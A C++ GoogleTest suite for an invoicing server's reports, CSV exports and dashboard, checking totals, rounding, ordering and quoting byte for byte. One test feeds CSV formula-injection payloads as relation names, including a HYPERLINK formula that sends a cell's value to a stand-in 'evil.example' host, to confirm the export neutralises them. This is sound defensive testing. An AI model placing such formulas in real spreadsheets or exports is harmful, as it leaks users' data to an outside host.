// Reports, CSV exports and the dashboard through the real server: documents
// made and finalized through the API, payments written as rows, the replies
// compared byte for byte.
#include <fmt/format.h>
#include <gtest/gtest.h>

#include <regex>
#include <string>
#include <vector>

#include "common/dates.hpp"
#include "support/company_fixture.hpp"
#include "support/log_capture.hpp"
#include "support/sample_values.hpp"

namespace quorvane::testing {
namespace {

// Today's local date moved by `days`, as "%Y-%m-%d".
using quorvane::testing::day;

// The defaults describe a finalized invoice issued today with one line of 100.00 at the standard
// rate, so 21.00 VAT and 121.00 gross, figures many expectations below rest on. Tests override
// fields with designated initializers, which C++ accepts only in declaration order, so moving a
// field breaks those calls.
struct Doc {
    std::string kind = "invoice";
    std::string relation = "R1";
    std::string issued = day();
    // An empty value leaves due_date out of the request altogether instead of sending an empty
    // string.
    std::string due{};  // none when empty
    std::string lines = R"([{"line_nr":1,"description":"Werk","quantity":"1","unit_price":"100.00","vat":"standard"}])";
    bool finalize = true;
};

// Returns the whole JSON array for Doc::lines, not a single element. Quantity is fixed at 1, so
// the price is also the document's net amount, and with "exempt" the gross amount too.
std::string line(const std::string& price, const std::string& vat = "standard") {
    return fmt::format(R"([{{"line_nr":1,"description":"Werk","quantity":"1","unit_price":"{}","vat":"{}"}}])", price,
                       vat);
}

// Members such as server_ and company_ come from CompanyTest. Relations, payments and damaged
// lines are written by SQL so that a test can store values in exactly the text it wants.
class ReportsTest : public CompanyTest {
protected:
    // Callers start a non-empty query with '&', because it joins the parameters of a URL built by
    // at().
    HttpResult fetch(const std::string& path, const std::string& query = "") { return server_->get(at(path, query)); }

    // The JSON text of a 200 reply.
    std::string json(const std::string& path, const std::string& query = "") {
        // EXPECT is used because ASSERT needs a function returning void; a wrong status is
        // reported with its body and the test runs on. The body is not parsed, so the CSV export
        // can be read through this helper as well.
        auto res = fetch(path, query);
        EXPECT_EQ(res.status, 200) << res.body;
        return res.body;
    }

    // Only three columns are set; the rest fall to the table's defaults, which the exports below
    // show as country NL and segment zakelijk.
    void relation(const std::string& id, const std::string& name) {
        server_->exec("INSERT INTO relations (company_id, id, name) VALUES (?1, ?2, ?3)", {company_, id, name});
    }

    // Creates a document through the API, finalizes it unless told otherwise, and returns its id.
    // Numbers follow the order of finalizing, so the order of make() calls in a test decides which
    // document becomes 2024-0001 and which 2024-0002.
    std::string make(const Doc& doc) {
        // The fragment carries its own trailing comma, so the request stays valid JSON both with
        // and without a due date.
        const std::string due = doc.due.empty() ? "" : fmt::format(R"("due_date":"{}",)", doc.due);
        auto res = server_->post_json(at("invoices"), fmt::format(R"({{"kind":"{}","relation_id":"{}",)"
                                                                  R"("issue_date":"{}",{}"lines":{}}})",
                                                                  doc.kind, doc.relation, doc.issued, due, doc.lines));
        EXPECT_EQ(res.status, 200) << res.body;
        const auto id = res.json().at("id").get<std::string>();
        if (doc.finalize) {
            auto fin = server_->post_json(at("invoices/" + id + "/finalize"), "{}");
            EXPECT_EQ(fin.status, 200) << fin.body;
        }
        return id;
    }

    // The amount is stored as the text given: "121" comes back as 121 in the export, not 121.00.
    // The document's status is left alone, which is why fully paid invoices still read "sent"
    // there.
    void pay(const std::string& invoice_id, const std::string& amount) {
        // The counter is shared by all tests in the process, so no two payments get the same id.
        static int n = 0;
        server_->exec("INSERT INTO payments (company_id, id, invoice_id, amount, paid_on) VALUES (?1, ?2, ?3, ?4, ?5)",
                      {company_, fmt::format("p{}", ++n), invoice_id, amount, day()});
    }

    // A stored line that no longer reads as a decimal quantity.
    void spoil(const std::string& invoice_id) {
        // Hits every line of the document. The reports answer it with
        // error.invoice.invalid_quantity, whereas a damaged unit_price gives
        // error.invoice.invalid_price, so a test can tell two bad documents apart.
        server_->exec("UPDATE invoice_lines SET quantity = 'x' WHERE company_id = ?1 AND invoice_id = ?2",
                      {company_, invoice_id});
    }
};

// Net is 100.00 + 100.00 - 50.00 = 150.00 and VAT 21.00 + 21.00 - 10.50 = 31.50. The quote and the
// draft fall in the same month and must add nothing.
TEST_F(ReportsTest, RevenueAndVatCountCreditNotesNegativeWithinTheTextPeriod) {
    relation("R1", "Acme");
    make({.issued = "2024-03-05"});
    make({.issued = "2024-03-10"});
    make({.kind = "credit_note", .issued = "2024-03-20", .lines = line("50.00")});
    make({.kind = "quote", .issued = "2024-03-20"});
    make({.issued = "2024-03-21", .finalize = false});

    EXPECT_EQ(json("reports/revenue"),
              R"({"by_customer":[{"gross":"181.50","key":"Acme","net":"150.00","vat":"31.50"}],)"
              R"("by_month":[{"gross":"181.50","key":"2024-03","net":"150.00","vat":"31.50"}],)"
              R"("total":{"gross":"181.50","net":"150.00","vat":"31.50"}})");
    EXPECT_EQ(json("reports/vat"), R"({"rows":[{"net":"150.00","treatment":"standard","vat":"31.50"}]})");

    // The credit note of the 20th falls outside, leaving the two invoices at 200.00.
    EXPECT_EQ(nlohmann::json::parse(json("reports/revenue", "&to=2024-03-15"))["total"]["net"], "200.00");
    // Bounds are compared as text: "2024-03-05" sorts after its own prefix "2024-03", so the whole
    // of March lies past the end. With nothing added, the totals read "0" and not "0.00".
    EXPECT_EQ(json("reports/revenue", "&to=2024-03"),
              R"({"by_customer":[],"by_month":[],"total":{"gross":"0","net":"0","vat":"0"}})");
    // The same text order at the lower bound: "2024-03-10" is shorter than the bound and sorts
    // before it, so the invoice of the 10th drops out and only the credit note of -50.00 is left.
    EXPECT_EQ(nlohmann::json::parse(json("reports/revenue", "&from=2024-03-10T00:00:00"))["total"]["net"], "-50.00");
    // The VAT report takes no period parameter; an unknown one is ignored, not refused.
    EXPECT_EQ(json("reports/vat", "&period=x"), json("reports/vat"));

    // A repeated parameter is refused while the query string is read, before any report is made.
    auto twice = fetch("reports/vat", "&from=a&from=b");
    EXPECT_EQ(twice.status, 400);
    EXPECT_TRUE(twice.body.starts_with("Failed to deserialize query string: ")) << twice.body;
}

TEST_F(ReportsTest, ABadLineFailsOnlyTheReportsThatCountItsDocument) {
    relation("R1", "Acme");
    // Issued in 2023, so a report starting in 2024 never counts the damaged line and still answers
    // 200.
    const auto id = make({.issued = "2023-01-10"});
    spoil(id);
    EXPECT_EQ(fetch("reports/revenue", "&from=2024-01-01").status, 200);
    // Called without a period, each of these routes reaches the old document, and one unreadable
    // line fails the whole reply.
    for (const char* path : {"reports/revenue", "reports/vat", "reports/open-items", "export/invoices.csv",
                             "dashboard/liquidity", "dashboard/summary"}) {
        SCOPED_TRACE(path);
        auto res = fetch(path);
        EXPECT_EQ(res.status, 400);
        EXPECT_EQ(res.body, R"({"error_key":"error.invoice.invalid_quantity"})");
    }
}

// Of two bad documents, the export fails on the earlier issued, the revenue
// report on the newer created.
TEST_F(ReportsTest, TheFirstBadDocumentInEachReplysOwnOrderGivesTheError) {
    relation("R1", "Acme");
    const auto early = make({.issued = "2024-01-10"});
    const auto late = make({.issued = "2024-02-10"});
    // Fixed times an hour apart make `late` the newer document, however close together the two
    // were really created.
    server_->exec("UPDATE invoices SET created_at = '2024-03-01 10:00:00' WHERE company_id = ?1 AND id = ?2",
                  {company_, early});
    server_->exec("UPDATE invoices SET created_at = '2024-03-01 11:00:00' WHERE company_id = ?1 AND id = ?2",
                  {company_, late});
    // The two documents are damaged in different columns so that the error key reveals which one
    // was read first.
    server_->exec("UPDATE invoice_lines SET unit_price = 'x' WHERE company_id = ?1 AND invoice_id = ?2",
                  {company_, early});
    spoil(late);
    EXPECT_EQ(fetch("export/invoices.csv").body, R"({"error_key":"error.invoice.invalid_price"})");
    EXPECT_EQ(fetch("reports/revenue").body, R"({"error_key":"error.invoice.invalid_quantity"})");
}

// Open items leave out settled invoices and credit notes. Both are given a due date 90 days back,
// so either would head the list if it were counted.
TEST_F(ReportsTest, OpenItemsListTheMostOverdueFirstWithWhatIsOpen) {
    relation("R1", "Acme");
    make({.due = day(5), .lines = line("100.00")});
    // Gross is 1210.00; after the payment of 600.00, 610.00 is open. With the untouched invoice of
    // 121.00 that makes the total of 731.00.
    const auto late = make({.issued = day(-60), .due = day(-40), .lines = line("1000.00")});
    pay(late, "600.00");
    const auto paid = make({.due = day(-90)});
    pay(paid, "121.00");
    make({.kind = "credit_note", .due = day(-90)});

    const auto reply = nlohmann::json::parse(json("reports/open-items"));
    ASSERT_EQ(reply["items"].size(), 2u);
    const auto& first = reply["items"][0];
    EXPECT_EQ(first["id"], late);
    EXPECT_EQ(first["open"], "610.00");
    EXPECT_EQ(first["paid"], "600.00");
    EXPECT_EQ(first["gross"], "1210.00");
    EXPECT_EQ(first["days_overdue"], 40);
    EXPECT_EQ(first["relation"], "Acme");
    // An invoice due in five days has null here, not a negative number.
    EXPECT_TRUE(reply["items"][1]["days_overdue"].is_null());
    EXPECT_EQ(reply["total_open"], "731.00");
    // The period is ignored by this report. Comparing with dump() also pins the form of the reply,
    // since nlohmann writes object keys sorted and without spaces.
    EXPECT_EQ(json("reports/open-items", "&from=2099-01-01"), reply.dump());
}

TEST_F(ReportsTest, RelationsExportIsTheFixedCsvFile) {
    // Inserted before 000001 although it must come second in the file, so insertion order alone
    // cannot satisfy the test.
    relation("000002", "Jansen, Smit & Co");
    server_->exec(
        "INSERT INTO relations (company_id, id, name, email, iban, segment) VALUES (?1, '000001', "
        "'Bakker', 'b@example.nl', 'NL91ABNA0417164300', 'consument')",
        {company_});
    auto res = fetch("export/relations.csv");
    ASSERT_EQ(res.status, 200);
    EXPECT_EQ(res.header("content-type"), "text/csv; charset=utf-8");
    EXPECT_EQ(res.header("content-disposition"), "attachment; filename=\"relaties.csv\"");
    // Neither row sets a country, so either one shows the table's default. The segment must be
    // read from 000002, because 000001 sets its own.
    const std::string country =
        server_->scalar("SELECT country FROM relations WHERE company_id = ?1 LIMIT 1", {company_});
    const std::string segment =
        server_->scalar("SELECT segment FROM relations WHERE company_id = ?1 AND id = '000002'", {company_});
    EXPECT_EQ(res.body,
              fmt::format("nummer,naam,contact,email,telefoon,kvk,btw,adres,postcode,plaats,land,iban,segment\n"
                          "000001,Bakker,,b@example.nl,,,,,,,{0},NL91ABNA0417164300,consument\n"
                          "000002,\"Jansen, Smit & Co\",,,,,,,,,{0},,{1}\n",
                          country, segment));
}

// What a shop pushes reaches the bookkeeper's spreadsheet through the export: a
// name or a contact that would run as a formula there comes out as plain text.
TEST_F(ReportsTest, RelationsExportDisarmsFormulasAShopPushed) {
    auto key = server_->post_json("/api/v1/api-keys", fmt::format(R"({{"name":"shop","company_id":"{}"}})", company_));
    ASSERT_EQ(key.status, 200) << key.body;
    const Headers bearer{{"authorization", "Bearer " + key.json().at("token").get<std::string>()}};
    // The payloads contain the characters )" themselves, which would end a plain raw string early;
    // the json delimiter prevents that.
    const std::string pushed[] = {
        R"json({"external_ref":"C-1","name":"=HYPERLINK(\"http://evil.example/?x=\"&A1,\"klik\")"})json",
        R"json({"external_ref":"C-2","name":"+SUM(1+1)","contact":"-2+3"})json",
        R"json({"external_ref":"C-3","name":"@cmd","telephone":"+31 20 123"})json",
    };
    for (const auto& body : pushed) {
        auto res = server_->post_json("/api/v1/integration/relations", body, bearer);
        ASSERT_EQ(res.status, 200) << res.body;
    }
    auto res = fetch("export/relations.csv");
    ASSERT_EQ(res.status, 200) << res.body;
    // A cell starting with =, +, - or @ gets a leading apostrophe, telephone numbers included. It
    // goes inside the quotes, and inner quotes are doubled as usual. Rows follow the byte order of
    // the names, '+' before '=' before '@', so 000002 comes first.
    EXPECT_EQ(res.body,
              "nummer,naam,contact,email,telefoon,kvk,btw,adres,postcode,plaats,land,iban,segment\n"
              "000002,'+SUM(1+1),'-2+3,,,,,,,,NL,,zakelijk\n"
              "000001,\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1,\"\"klik\"\")\",,,,,,,,,NL,,zakelijk\n"
              "000003,'@cmd,,,'+31 20 123,,,,,,NL,,zakelijk\n");
}

TEST_F(ReportsTest, InvoicesExportListsNumberedDocumentsByIssueDate) {
    relation("R1", "Acme");
    const auto march = make({.issued = "2024-03-01"});
    pay(march, "121");
    make({.kind = "credit_note", .issued = "2024-01-15", .due = "2024-02-15"});
    // A draft has no number and therefore no row.
    make({.issued = "2024-02-10", .finalize = false});

    // The export ignores the period: the credit note of January is still listed. Its amounts are
    // positive here, unlike in the reports, where credit notes are subtracted.
    auto res = fetch("export/invoices.csv", "&from=2024-03-01");
    ASSERT_EQ(res.status, 200);
    EXPECT_EQ(res.header("content-disposition"), "attachment; filename=\"facturen.csv\"");
    EXPECT_EQ(res.header("content-type"), "text/csv; charset=utf-8");
    EXPECT_EQ(res.body,
              "nummer,soort,datum,vervaldatum,relatie,status,netto,btw,bruto,betaald,openstaand\n"
              "CN-2024-0001,credit_note,2024-01-15,2024-02-15,Acme,sent,100.00,21.00,121.00,0,121.00\n"
              "2024-0001,invoice,2024-03-01,,Acme,sent,100.00,21.00,121.00,121,0.00\n");
}

// Awkward names and amounts in every export: quotes, commas, line ends and
// non-ASCII in relation names, decimal lines, a credit note, partly and over
// paid documents, and three documents of one issue date told apart by their
// creation time only.
class ExportBytesTest : public ReportsTest {
protected:
    // The base SetUp must run first, since everything after it needs the server and the company.
    void SetUp() override {
        ReportsTest::SetUp();
        relation("R1", "Jansen, \"Smit\" & Zoon");
        relation("R2", "Caf\xc3\xa9 \xc3\x9cnie\nTweede regel");
        // A lone carriage return, without a line feed, must also cause the field to be quoted.
        relation("R3", "cr\ronly");
        // The lines come to 1.5 x 19.99 = 29.985 and 3 x 0.333 = 0.999, together 30.984, and the
        // file shows 30.98. Rounding each line half up first would give 29.99 + 1.00 = 30.99, so
        // this document catches a change in rounding.
        const auto decimals =
            make({.relation = "R2",
                  .issued = "2024-02-01",
                  .due = "2024-03-02",
                  .lines = R"([{"line_nr":1,"description":"Uren","quantity":"1.5","unit_price":"19.99",)"
                           R"("vat":"standard"},{"line_nr":2,"description":"Boek","quantity":"3",)"
                           R"("unit_price":"0.333","vat":"reduced"}])"});
        // Three decimals survive into the file: 37.37 - 10.005 leaves 27.365 open, unrounded.
        pay(decimals, "10.005");
        const auto tied_first = make({.relation = "R1", .issued = "2024-01-20"});
        const auto tied_second = make({.relation = "R3", .issued = "2024-01-20", .lines = line("7.50", "exempt")});
        const auto tied_third = make({.kind = "credit_note", .relation = "R1", .issued = "2024-01-20"});
        // Within one issue date the newest creation comes first: second, third, first. The times
        // deliberately differ from the order of making, so neither that order nor its reverse
        // gives the expected rows.
        created_at(tied_first, "2024-01-20 09:00:00");
        created_at(tied_second, "2024-01-20 11:00:00");
        created_at(tied_third, "2024-01-20 10:00:00");
        // Overpays a gross of 121.00, so the open column must go negative, to -29.00.
        pay(tied_first, "150.00");
        // A relation gone from the table leaves its id in the file.
        relation("R9", "Weg");
        make({.kind = "quote", .relation = "R9", .issued = "2023-12-31", .lines = line("0.01")});
        server_->exec("DELETE FROM relations WHERE company_id = ?1 AND id = 'R9'", {company_});
        make({.relation = "R1", .issued = "2024-01-01", .finalize = false});
    }

    void created_at(const std::string& id, const std::string& when) {
        server_->exec("UPDATE invoices SET created_at = ?3 WHERE company_id = ?1 AND id = ?2", {company_, id, when});
    }
};

// An exempt line shows VAT as 0, while 0.01 at the standard rate shows a rounded 0.00; the two
// forms are part of the expected bytes.
TEST_F(ExportBytesTest, InvoicesFileKeepsItsBytes) {
    auto res = fetch("export/invoices.csv");
    ASSERT_EQ(res.status, 200) << res.body;
    EXPECT_EQ(res.body,
              "nummer,soort,datum,vervaldatum,relatie,status,netto,btw,bruto,betaald,openstaand\n"
              "OFF-2023-0001,quote,2023-12-31,,R9,sent,0.01,0.00,0.01,0,0.01\n"
              "2024-0003,invoice,2024-01-20,,\"cr\ronly\",sent,7.50,0,7.50,0,7.50\n"
              "CN-2024-0001,credit_note,2024-01-20,,\"Jansen, \"\"Smit\"\" & Zoon\",sent,100.00,21.00,121.00,0,121.00\n"
              "2024-0002,invoice,2024-01-20,,\"Jansen, \"\"Smit\"\" & Zoon\",sent,100.00,21.00,121.00,150.00,-29.00\n"
              "2024-0001,invoice,2024-02-01,2024-03-02,\"Caf\xc3\xa9 \xc3\x9cnie\nTweede regel\",sent,"
              "30.98,6.39,37.37,10.005,27.365\n");
}

// Documents alike in issue date and creation time come in the document list's order.
TEST_F(ReportsTest, InvoicesExportKeepsTheListOrderOfFullTies) {
    relation("R1", "Acme");
    // Gives four credit notes and eight invoices, whose numbers come from separate series, so
    // sorting by number would not reproduce the list.
    for (int i = 0; i < 12; ++i) make({.kind = i % 3 == 0 ? "credit_note" : "invoice", .issued = "2024-05-05"});
    make({.issued = "2024-05-04"});
    // Also covers the document of May 4th, which still comes first in the file because issue date
    // outranks creation time.
    server_->exec("UPDATE invoices SET created_at = '2024-05-05 12:00:00' WHERE company_id = ?1", {company_});

    std::vector<std::string> listed;
    const auto list = nlohmann::json::parse(json("invoices"));
    for (const auto& item : list["items"])
        if (item["invoice"]["issue_date"] == "2024-05-05") listed.push_back(item["invoice"]["number"]);
    std::vector<std::string> exported;
    const std::string file = json("export/invoices.csv");
    // Starts after the header and takes each row's text up to its first comma, the number. The
    // relation name holds no line break, so each '\n' ends a row. The last row must end in one
    // too: npos + 1 wraps to 0 and the loop would start over.
    for (std::size_t start = file.find('\n') + 1; start < file.size(); start = file.find('\n', start) + 1)
        exported.push_back(file.substr(start, file.find(',', start) - start));
    ASSERT_EQ(exported.size(), 13u);
    // Drops the earlier document, which was filtered out of `listed`. The size check above
    // guarantees there is an element to erase.
    exported.erase(exported.begin());
    EXPECT_EQ(exported, listed);
}

// Customers come in byte order of their names, capitals before lower case. R1's invoice and credit
// note cancel to 0.00 but the customer stays listed. January is 100.00 - 100.00 + 7.50 = 7.50; the
// quote of 2023 and the draft appear nowhere.
TEST_F(ExportBytesTest, RevenueReplyKeepsItsBytes) {
    EXPECT_EQ(json("reports/revenue"),
              "{\"by_customer\":[{\"gross\":\"37.37\",\"key\":\"Caf\xc3\xa9 \xc3\x9cnie\\nTweede regel\","
              "\"net\":\"30.98\",\"vat\":\"6.39\"},{\"gross\":\"0.00\",\"key\":\"Jansen, \\\"Smit\\\" & Zoon\","
              "\"net\":\"0.00\",\"vat\":\"0.00\"},{\"gross\":\"7.50\",\"key\":\"cr\\ronly\",\"net\":\"7.50\","
              "\"vat\":\"0\"}],\"by_month\":[{\"gross\":\"7.50\",\"key\":\"2024-01\",\"net\":\"7.50\","
              "\"vat\":\"0.00\"},{\"gross\":\"37.37\",\"key\":\"2024-02\",\"net\":\"30.98\",\"vat\":\"6.39\"}],"
              "\"total\":{\"gross\":\"44.87\",\"net\":\"38.48\",\"vat\":\"6.39\"}}");
    // A bad line in a document outside the period harms nothing.
    server_->exec(
        "UPDATE invoice_lines SET unit_price = 'x' WHERE company_id = ?1 AND invoice_id IN "
        "(SELECT id FROM invoices WHERE issue_date = '2024-02-01')",
        {company_});
    // The damaged document is dated February 1st, one day past the bound, so its line is not
    // counted; the request without a period below does reach it.
    EXPECT_EQ(nlohmann::json::parse(json("reports/revenue", "&to=2024-01-31"))["total"].dump(),
              R"({"gross":"7.50","net":"7.50","vat":"0.00"})");
    EXPECT_EQ(fetch("reports/revenue").body, R"({"error_key":"error.invoice.invalid_price"})");
}

TEST_F(ExportBytesTest, RelationsFileKeepsItsBytes) {
    // Fills each exported column, so a swapped column would show. The name equals R1's, and this
    // row is inserted later, so it must follow R1 in the file.
    server_->exec(
        "INSERT INTO relations (company_id, id, name, contact, email, telephone, commerce_nr, tax_ident, street, "
        "postal_code, city, country, iban, segment) VALUES (?1, '000007', 'Jansen, \"Smit\" & Zoon', 'P. \"Piet\" "
        "Jansen', 'p@example.nl', '+31 20 123', '12345678', 'NL001234567B01', 'Dorpsstraat 1\nachterom', '1234 AB', "
        "'\xc3\x89tten-Leur', 'NL', 'NL91ABNA0417164300', 'zakelijk')",
        {company_});
    auto res = fetch("export/relations.csv");
    ASSERT_EQ(res.status, 200) << res.body;
    // By name in byte order; one name twice keeps the table's order.
    EXPECT_EQ(res.body,
              "nummer,naam,contact,email,telefoon,kvk,btw,adres,postcode,plaats,land,iban,segment\n"
              "R2,\"Caf\xc3\xa9 \xc3\x9cnie\nTweede regel\",,,,,,,,,NL,,zakelijk\n"
              "R1,\"Jansen, \"\"Smit\"\" & Zoon\",,,,,,,,,NL,,zakelijk\n"
              "000007,\"Jansen, \"\"Smit\"\" & Zoon\",\"P. \"\"Piet\"\" Jansen\",p@example.nl,'+31 20 123,12345678,"
              "NL001234567B01,\"Dorpsstraat 1\nachterom\",1234 AB,\xc3\x89tten-Leur,NL,NL91ABNA0417164300,zakelijk\n"
              "R3,\"cr\ronly\",,,,,,,,,NL,,zakelijk\n");
}

TEST_F(ReportsTest, DashboardOfAnEmptyCompany) {
    EXPECT_EQ(json("dashboard/summary"),
              R"({"drafts":0,"integrations":[],"open":{"count":0,"total":"0"},"overdue":{"count":0,"total":"0"},)"
              R"("recent":[],"revenue_month":"0","revenue_year":"0","top_open":[],"vat":[]})");
    std::string weeks;
    // Six weeks are counted from today, not from a Monday: the starts are today, then 7, 14 and so
    // on up to 35 days ahead. Weeks without amounts are listed too.
    for (int i = 0; i < 6; ++i) weeks += fmt::format(R"({}{{"amount":"0","start":"{}"}})", i ? "," : "", day(7 * i));
    EXPECT_EQ(json("dashboard/liquidity"), fmt::format(R"({{"later":"0","overdue":"0","weeks":[{}]}})", weeks));
    // An unknown period falls back to month and is no error. The series keeps empty months, so a
    // company without documents still gets twelve points, ending with the current month.
    const auto series = nlohmann::json::parse(json("dashboard/revenue", "&period=Week"));
    EXPECT_EQ(series["period"], "month");
    ASSERT_EQ(series["points"].size(), 12u);
    EXPECT_EQ(series["points"].back()["key"], day().substr(0, 7));
    EXPECT_EQ(nlohmann::json::parse(json("dashboard/revenue", "&period=quarter"))["points"].size(), 8u);
    EXPECT_EQ(nlohmann::json::parse(json("dashboard/revenue", "&period=year"))["points"].size(), 5u);
    EXPECT_EQ(json("dashboard/top-customers", "&period=week"), R"({"items":[],"period":"month"})");
}

// Revenue of the month is gross: the invoice of 131.00 less the credit note of 31.00 gives 100.00.
// Net would have been 110.00 - 31.00 = 79.00.
TEST_F(ReportsTest, DashboardSummaryCountsRevenueVatOpenAndDrafts) {
    relation("R1", "Acme");
    const std::string two_lines =
        R"([{"line_nr":1,"description":"A","quantity":"1","unit_price":"100.00","vat":"standard"},)"
        R"({"line_nr":2,"description":"B","quantity":"1","unit_price":"10.00","vat":"exempt"}])";
    make({.due = day(), .lines = two_lines});
    make({.finalize = false});
    // Quote drafts are not counted, so `drafts` stays at 1.
    make({.kind = "quote", .finalize = false});
    make({.kind = "credit_note", .lines = line("31.00", "exempt")});

    const auto summary = nlohmann::json::parse(json("dashboard/summary"));
    EXPECT_EQ(summary["drafts"], 1);
    EXPECT_EQ(summary["revenue_month"], "100.00");
    // The credit note is set off within its own treatment: 10.00 - 31.00 = -21.00 exempt, while
    // the standard row is untouched.
    EXPECT_EQ(summary["vat"].dump(), R"([{"net":"-21.00","treatment":"exempt","vat":"0"},)"
                                     R"({"net":"100.00","treatment":"standard","vat":"21.00"}])");
    // The credit note does not lower the open total. An invoice due today is open but not yet
    // overdue.
    EXPECT_EQ(summary["open"].dump(), R"({"count":1,"total":"131.00"})");
    EXPECT_EQ(summary["overdue"]["count"], 0);
    ASSERT_EQ(summary["top_open"].size(), 1u);
    EXPECT_TRUE(summary["top_open"][0]["days_overdue"].is_null());
    EXPECT_EQ(summary["recent"][0]["relation"], "Acme");
    EXPECT_EQ(summary["recent"][0]["gross"], "131.00");

    server_->exec(
        "INSERT INTO integrations (company_id, id, provider, name, created_at) "
        "VALUES (?1, 'i1', 'woocommerce', 'shop', '2024-01-01T00:00:00+00:00')",
        {company_});
    // An integration that has not synced yet carries both keys with null instead of leaving them
    // out.
    EXPECT_EQ(nlohmann::json::parse(json("dashboard/summary"))["integrations"].dump(),
              R"([{"last_status":null,"last_sync_at":null,"name":"shop","provider":"woocommerce"}])");
}

// Exempt lines keep gross equal to price: Alpha has 200.00 - 21.00 = 179.00 and Beta 100.00,
// together 279.00.
TEST_F(ReportsTest, RevenueSeriesAndTopCustomersSubtractCreditNotes) {
    relation("R1", "Alpha");
    relation("R2", "Beta");
    make({.lines = line("100.00", "exempt")});
    make({.lines = line("100.00", "exempt")});
    make({.relation = "R2", .lines = line("100.00", "exempt")});
    make({.kind = "credit_note", .lines = line("21.00", "exempt")});

    const auto series = nlohmann::json::parse(json("dashboard/revenue"));
    EXPECT_EQ(series["points"].back()["gross"], "279.00");
    EXPECT_EQ(json("dashboard/top-customers"),
              R"({"items":[{"name":"Alpha","total":"179.00"},{"name":"Beta","total":"100.00"}],"period":"month"})");
    // A limit of 0 is raised to 1. An encoded "+5" is read as a number, while "abc" is refused.
    EXPECT_EQ(nlohmann::json::parse(json("dashboard/top-customers", "&limit=0"))["items"].size(), 1u);
    EXPECT_EQ(fetch("dashboard/top-customers", "&limit=%2B5").status, 200);
    EXPECT_EQ(fetch("dashboard/top-customers", "&limit=abc").status, 400);

    // Takes Beta to 100.00 - 150.00 = -50.00, and a customer below zero disappears from the
    // ranking.
    make({.kind = "credit_note", .relation = "R2", .lines = line("150.00", "exempt")});
    EXPECT_EQ(json("dashboard/top-customers"), R"({"items":[{"name":"Alpha","total":"179.00"}],"period":"month"})");
}

// A view reads the names of the relations it shows and of no other, each once
// however many of its documents name it: top customers those it ranks, the
// summary those of its two lists, the open items, the revenue report and the
// invoices file those of their rows. The company's relations are never listed.
TEST_F(ReportsTest, AViewReadsTheNamesOfTheRelationsItShowsEachOnce) {
    for (int i = 1; i <= 8; ++i) relation(fmt::format("R{}", i), fmt::format("Klant {}", i));
    // Made first and paid in full, so R5 is neither among the six newest invoices nor among the
    // open ones, yet still counts as revenue.
    pay(make({.relation = "R5", .lines = line("20.00", "exempt")}), "20.00");
    // Three documents for one relation would give three name reads if the view looked names up per
    // document.
    for (int i = 0; i < 3; ++i) make({.relation = "R1", .lines = line("100.00", "exempt")});
    make({.relation = "R2", .lines = line("50.00", "exempt")});
    make({.relation = "R3", .lines = line("40.00", "exempt")});
    make({.relation = "R4", .lines = line("30.00", "exempt")});
    make({.relation = "R6", .finalize = false});
    struct Case {
        std::string path, query;
        int names;
    };
    const std::vector<Case> cases = {
        {"dashboard/top-customers", "&limit=1", 1},  // R1
        {"dashboard/top-customers", "", 5},          // R1 to R5
        {"dashboard/summary", "", 4},                // R1 to R4: the six newest invoices, all open
        {"reports/open-items", "", 4},               // R1 to R4
        {"reports/revenue", "", 5},                  // R1 to R5
        {"export/invoices.csv", "", 5},              // R1 to R5: R6 has only a draft
    };
    // The patterns match the logged SQL with its placeholders, so rewording the query in the
    // server means changing them here as well. The second catches a read of the whole company's
    // relations, whatever columns it selects.
    const std::regex name_read(R"(sqlite_statement: SELECT name FROM relations WHERE company_id = \?1 AND id = \?2;)");
    const std::regex list_read(R"(sqlite_statement: SELECT [^;]* FROM relations WHERE company_id = \?1;)");
    for (const auto& c : cases) {
        SCOPED_TRACE(c.path + c.query);
        std::string logged;
        {
            // The inner block limits the capture to this one request; the text is copied out
            // before the capture ends.
            LogCapture capture;
            const auto res = fetch(c.path, c.query);
            EXPECT_EQ(res.status, 200) << res.body;
            // Each case shows R1, so this proves that names really reached the reply.
            EXPECT_NE(res.body.find("Klant 1"), std::string::npos) << res.body;
            logged = capture.text();
        }
        // The empty braces become a default-constructed iterator, which marks the end of the
        // matches.
        const auto reads = std::distance(std::sregex_iterator(logged.begin(), logged.end(), name_read), {});
        EXPECT_EQ(reads, c.names);
        EXPECT_FALSE(std::regex_search(logged, list_read));
    }
}

// Week 0 starts today and week 5 covers days 35 to 41, so day 41 is the last inside and day 42
// goes to `later`. The credit note due today must not change week 0.
TEST_F(ReportsTest, LiquidityPlacesOpenAmountsByDueDate) {
    relation("R1", "Acme");
    const std::string fifty = line("50.00", "exempt");
    const auto overdue = make({.due = day(-1), .lines = fifty});
    make({.due = day(), .lines = fifty});
    make({.due = day(41), .lines = fifty});
    make({.due = day(42), .lines = fifty});
    // Without a due date the invoice counts as overdue here, three days after issue: it supplies
    // half of the 100.00 and is what remains after the other is paid.
    make({.issued = day(-3), .lines = fifty});
    make({.kind = "credit_note", .due = day(), .lines = fifty});

    auto reply = nlohmann::json::parse(json("dashboard/liquidity"));
    EXPECT_EQ(reply["overdue"], "100.00");
    EXPECT_EQ(reply["weeks"][0]["amount"], "50.00");
    EXPECT_EQ(reply["weeks"][5]["amount"], "50.00");
    EXPECT_EQ(reply["weeks"][5]["start"], day(35));
    EXPECT_EQ(reply["later"], "50.00");

    pay(overdue, "50.00");
    EXPECT_EQ(nlohmann::json::parse(json("dashboard/liquidity"))["overdue"], "50.00");
}

// The routes that add documents up.
constexpr const char* summing_routes[] = {"reports/revenue",    "reports/vat",       "reports/open-items",
                                          "dashboard/summary",  "dashboard/revenue", "dashboard/top-customers",
                                          "dashboard/liquidity"};

// Totals may pass the size of a single document. The amounts are compared as strings, so no digit
// is lost to floating point.
TEST_F(ReportsTest, DocumentsJustBelowTheAmountLimitStillAddUpEverywhere) {
    relation("R1", "Acme");
    make({.due = day(-3), .lines = line("999999999999999.99", "exempt")});
    const auto paid = make({.due = day(10), .lines = line("999999999999999.99", "exempt")});
    // Leaves 0.01 open, which lifts the other invoice's 999999999999999.99 to exactly
    // 1000000000000000.00 in the open total.
    pay(paid, "999999999999999.98");
    for (const char* path : summing_routes) {
        SCOPED_TRACE(path);
        EXPECT_EQ(fetch(path).status, 200);
    }
    for (const char* path : {"export/invoices.csv", "export/relations.csv"}) EXPECT_EQ(fetch(path).status, 200) << path;
    EXPECT_EQ(nlohmann::json::parse(json("reports/revenue"))["total"]["gross"], "1999999999999999.98");
    EXPECT_EQ(nlohmann::json::parse(json("reports/open-items"))["total_open"], "1000000000000000.00");
}

